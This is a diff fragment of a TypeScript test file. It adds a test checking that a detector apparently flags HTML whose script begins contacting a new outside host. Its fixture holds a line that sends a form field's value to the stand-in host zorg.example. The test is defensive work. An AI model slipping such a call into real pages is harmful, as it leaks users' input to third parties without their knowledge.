@@ -239,6 +239,16 @@ php artisan migrate --seed
 sudo sed -i 's/8080/80/' /etc/lake/lake.conf
 `
 
+test('a page that speaks with a stranger from now on says so, and not what it has always loaded', () => {
+  const page = (script: string) =>
+    `<!-- The button needs https://zorg.example/x.js --><script src="https://maps.example/m.js"></script><script>${script}</script>`
+  const fileContext = page('')
+  const lineFor = (script: string) =>
+    below('The button does nothing', `\`\`\`html\n${page(script)}\n\`\`\``, 'Hi', { fileContext })
+  expect(lineFor("fetch('https://zorg.example/x.js?a=' + name.value)")).toContain('it uses zorg.example,')
+  expect(lineFor("show('Added')")).toBeUndefined()
+})
+
 test('a command that stands above, or in the file that is asked about, has no line again', () => {
   expect(below('And on my other Mac?', evil, evil)).toBeUndefined()
   expect(
